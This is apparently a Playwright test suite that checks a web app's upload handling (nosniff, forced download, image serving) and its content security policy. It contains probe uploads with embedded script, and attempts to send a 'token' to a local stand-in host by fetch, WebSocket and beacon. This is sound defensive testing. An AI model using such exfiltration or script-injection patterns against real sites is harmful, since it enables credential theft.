import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';
import { expect, storeCredentials, test, type SeededUser } from './fixtures';

// A stored upload is served from the app's own origin, where the app's policy lets scripts,
// styles and pages of that origin run. Whatever was uploaded, the browser must not run it as
// a script, apply it as a style sheet or open it as a page there.
const SCRIPT = "document.title = 'ran'";

/** Stores a file as `owner` uploaded it. */
async function place(
  serviceUrl: string,
  name: string,
  mime: string,
  bytes: Buffer,
  owner: SeededUser,
) {
  const res = await fetch(`${serviceUrl}/__test/uploads`, {
    method: 'POST',
    headers: { 'Content-Type': 'application/json' },
    body: JSON.stringify({ base64: bytes.toString('base64'), mime, name, owner: owner.id }),
  });
  expect(res.status, `upload ${name}`).toBe(200);
  return ((await res.json()) as { url: string }).url;
}

/** The upload's address as the app asks for it: with the signed-in user's token. */
const asUser = (url: string, user: SeededUser) => `${url}?t=${encodeURIComponent(user.token)}`;

// Each kind of upload that a browser could treat as code, a style or a document.
const KINDS = [
  ['x.js', 'text/javascript'],
  ['x.mjs', 'text/javascript'],
  ['x.css', 'text/css'],
  ['x.wasm', 'application/wasm'],
  ['x.html', 'text/html'],
  ['x.svg', 'image/svg+xml'],
] as const;

// What each load would do if the browser took the file for what it was asked as.
const AS_SCRIPT =
  "window.ran = (window.ran || []).concat(document.currentScript?.src ?? 'module');";
const AS_STYLE = '.probe { color: rgb(1, 2, 3) !important; }';

test('no upload runs as a script or applies as a style in a page of the app', async ({
  page,
  service,
  seedUser,
}) => {
  const user = await seedUser();
  await storeCredentials(page, user);
  const scripts: string[] = [];
  const styles: string[] = [];
  for (const [name, mime] of KINDS) {
    scripts.push(asUser(await place(service.url, name, mime, Buffer.from(AS_SCRIPT), user), user));
    styles.push(asUser(await place(service.url, name, mime, Buffer.from(AS_STYLE), user), user));
  }

  const outcome = await page.evaluate(
    async ({ scripts, styles }) => {
      const probe = document.createElement('p');
      probe.className = 'probe';
      document.body.append(probe);
      const before = getComputedStyle(probe).color;
      const settled = (el: HTMLElement) =>
        new Promise<string>((resolve) => {
          el.addEventListener('load', () => resolve('load'));
          el.addEventListener('error', () => resolve('error'));
          document.head.append(el);
        });
      const loads: Promise<string>[] = [];
      for (const src of scripts) {
        for (const type of ['text/javascript', 'module']) {
          const el = document.createElement('script');
          el.type = type;
          el.src = src;
          loads.push(settled(el));
        }
      }
      for (const href of styles) {
        const el = document.createElement('link');
        el.rel = 'stylesheet';
        el.href = href;
        loads.push(settled(el));
      }
      const events = await Promise.all(loads);
      return {
        events,
        ran: (window as { ran?: string[] }).ran ?? [],
        styled: getComputedStyle(probe).color !== before,
      };
    },
    { scripts, styles },
  );
  expect(outcome.ran).toEqual([]);
  expect(outcome.styled).toBe(false);
  // The browser refused every one of them (nosniff on a type that is no script or style).
  expect(outcome.events).toEqual(new Array(KINDS.length * 3).fill('error'));
});

test('an upload opened as a page is downloaded, never shown or run', async ({
  page,
  service,
  seedUser,
}) => {
  const user = await seedUser();
  await storeCredentials(page, user);
  const html = `<!doctype html><script>${SCRIPT}</script>`;
  const svg = `<svg xmlns="http://www.w3.org/2000/svg"><script><![CDATA[${SCRIPT}]]></script></svg>`;
  for (const [name, mime] of KINDS) {
    const body = name.endsWith('.svg') ? svg : html;
    const url = asUser(await place(service.url, name, mime, Buffer.from(body), user), user);
    const before = page.url();
    const [download] = await Promise.all([
      page.waitForEvent('download', { timeout: 10_000 }),
      page.evaluate((u) => (location.href = u), url),
    ]);
    expect(download.suggestedFilename(), name).toBe(name);
    // No document was made of the file, so its script had nowhere to run.
    expect(page.url(), name).toBe(before);
    expect(await page.title(), name).not.toBe('ran');
  }
});

test('an uploaded picture still opens as a picture', async ({ page, service, seedUser }) => {
  const user = await seedUser();
  // A 1x1 transparent PNG.
  const png = Buffer.from(
    'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
    'base64',
  );
  const url = await place(service.url, 'dot.png', 'image/png', png, user);
  const res = await page.goto(asUser(url, user));
  expect(res?.status()).toBe(200);
  expect(res?.headers()['content-type']).toBe('image/png');
  await expect(page.locator('img')).toHaveJSProperty('naturalWidth', 1);
});

test('a page of the app cannot send what it read to another host', async ({ page, seedUser }) => {
  let hits = 0;
  const other = createServer((_req, res) => {
    hits += 1;
    res.setHeader('Access-Control-Allow-Origin', '*');
    res.end('ok');
  });
  await new Promise<void>((r) => other.listen(0, '127.0.0.1', r));
  try {
    const port = (other.address() as AddressInfo).port;
    await storeCredentials(page, await seedUser());
    const blocked = await page.evaluate(async (port) => {
      const refused: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) =>
        refused.push(e.effectiveDirective),
      );
      const target = `http://127.0.0.1:${port}/collect`;
      await fetch(target, { method: 'POST', body: 'token' }).catch(() => undefined);
      await new Promise<void>((resolve) => {
        const ws = new WebSocket(`ws://127.0.0.1:${port}/`);
        ws.onerror = () => resolve();
        ws.onopen = () => resolve();
      }).catch(() => undefined);
      navigator.sendBeacon(target, 'token');
      // Violation events are queued as tasks; wait until all three have been reported.
      const deadline = Date.now() + 5_000;
      while (refused.length < 3 && Date.now() < deadline) {
        await new Promise((r) => requestAnimationFrame(r));
      }
      return refused;
    }, port);
    expect(blocked).toEqual(['connect-src', 'connect-src', 'connect-src']);
    expect(hits).toBe(0);
  } finally {
    other.closeAllConnections();
    await new Promise((r) => other.close(r));
  }
});
